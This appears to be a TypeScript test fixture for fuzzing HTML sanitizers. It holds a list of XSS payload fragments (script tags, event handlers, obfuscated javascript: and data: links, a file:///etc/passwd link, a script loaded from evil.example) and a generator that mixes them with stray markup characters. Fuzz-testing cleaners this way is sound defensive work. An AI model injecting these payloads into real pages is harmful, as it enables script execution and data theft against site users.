// Hostile rich text for property-based runs of the markup cleaners: pieces of the known ways
// to run code or open an unsafe address from HTML, mixed with stray markup characters, bidi
// and control characters and random text, in any order and nesting.
import * as fc from 'fast-check';

const RUN = 'window.ran=1';

export const HOSTILE_FRAGMENTS: readonly string[] = [
  `<script>${RUN}</script>`,
  '<script src="https://evil.example/x.js">',
  `<img src=x onerror="${RUN}">`,
  `<svg onload=${RUN}>`,
  `<svg><a xlink:href="javascript:${RUN}"><text>x</text></a></svg>`,
  `<math><mi xlink:href="javascript:${RUN}">m</mi></math>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  '<embed src="data:text/html,<script>x</script>">',
  `<form action="javascript:${RUN}"><button>b</button></form>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  '<base href="javascript:/">',
  `<b onclick="${RUN}">`,
  `<span class="x" onmouseover=${RUN}>`,
  `<p style="background:url(javascript:${RUN})">`,
  `<a href="javascript:${RUN}">`,
  `<a href=" JaVaScRiPt:${RUN}">`,
  `<a href="java\tscript:${RUN}">`,
  `<a href="java&Tab;script:${RUN}">`,
  `<a href="\u0001javascript:${RUN}">`,
  `<a href="jav&#x61;script&colon;${RUN}">`,
  '<a href="&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58x">',
  '<a href="javascript%3Aalert(1)">',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
  '<a href="vbscript:msgbox(1)">',
  '<a href="file:///etc/passwd">',
  '<a href="//evil.example">',
  `<a href="https://x.org" onmouseover="${RUN}" target="_self">`,
  '<a href="tel:+15550100">',
  '<a href="mailto:care@x.example">',
  '</a>',
  '<b>',
  '</b>',
  '<i><b>',
  '<br>',
  '<scr<script>ipt>',
  '<!--',
  '-->',
  '<![CDATA[',
  ']]>',
  '<',
  '>',
  '"',
  "'",
  '=',
  '&',
  '&#0;',
  '&#x110000;',
  '\u202E',
  '\u2066',
  '\u200F',
  '\u0000',
  '\r\n',
  'text',
];

/** A text of up to a dozen hostile pieces and random strings, joined in any order. */
export const hostileMarkup: fc.Arbitrary<string> = fc
  .array(fc.oneof(fc.constantFrom(...HOSTILE_FRAGMENTS), fc.string({ maxLength: 8 })), {
    maxLength: 12,
  })
  .map((parts) => parts.join(''));

/** The schemes a rich text's link may open. */
export const OPENABLE = /^(https?|tel|mailto):/i;
